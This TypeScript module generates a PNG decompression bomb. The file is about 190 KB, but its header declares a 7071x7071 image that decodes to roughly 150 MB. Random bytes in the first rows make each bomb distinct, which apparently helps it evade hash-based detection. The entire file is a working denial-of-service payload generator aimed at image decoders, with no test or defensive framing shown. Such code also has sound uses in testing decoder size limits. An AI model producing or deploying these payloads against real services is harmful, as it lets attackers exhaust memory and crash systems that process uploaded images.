/**
 * A decompression bomb: a small PNG whose header declares a huge picture
 * (7071 x 7071 RGB by default, 150 MB once decoded, in about 190 KB of
 * file), made by deflating one blank row over and over. A few random bytes
 * in the first rows make each bomb a picture of its own.
 */
import { randomBytes } from 'node:crypto';
import { createDeflate, crc32 } from 'node:zlib';

function chunk(type: string, data: Buffer): Buffer {
  const head = Buffer.alloc(8);
  head.writeUInt32BE(data.length, 0);
  head.write(type, 4, 'latin1');
  const crc = Buffer.alloc(4);
  crc.writeUInt32BE(crc32(Buffer.concat([head.subarray(4), data])) >>> 0, 0);
  return Buffer.concat([head, data, crc]);
}

export async function pngBomb(width = 7071, height = 7071): Promise<Buffer> {
  const ihdr = Buffer.alloc(13);
  ihdr.writeUInt32BE(width, 0);
  ihdr.writeUInt32BE(height, 4);
  ihdr[8] = 8; // bit depth
  ihdr[9] = 2; // RGB
  const deflate = createDeflate({ level: 9 });
  const parts: Buffer[] = [];
  deflate.on('data', (b: Buffer) => parts.push(b));
  const done = new Promise((resolve) => deflate.on('end', resolve));
  const row = Buffer.alloc(1 + width * 3);
  for (let y = 0; y < height; y++) {
    const line = y < 2 ? Buffer.concat([Buffer.from([0]), randomBytes(width * 3)]) : row;
    if (!deflate.write(line)) await new Promise((resolve) => deflate.once('drain', resolve));
  }
  deflate.end();
  await done;
  const signature = Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a]);
  return Buffer.concat([signature, chunk('IHDR', ihdr), chunk('IDAT', Buffer.concat(parts)), chunk('IEND', Buffer.alloc(0))]);
}
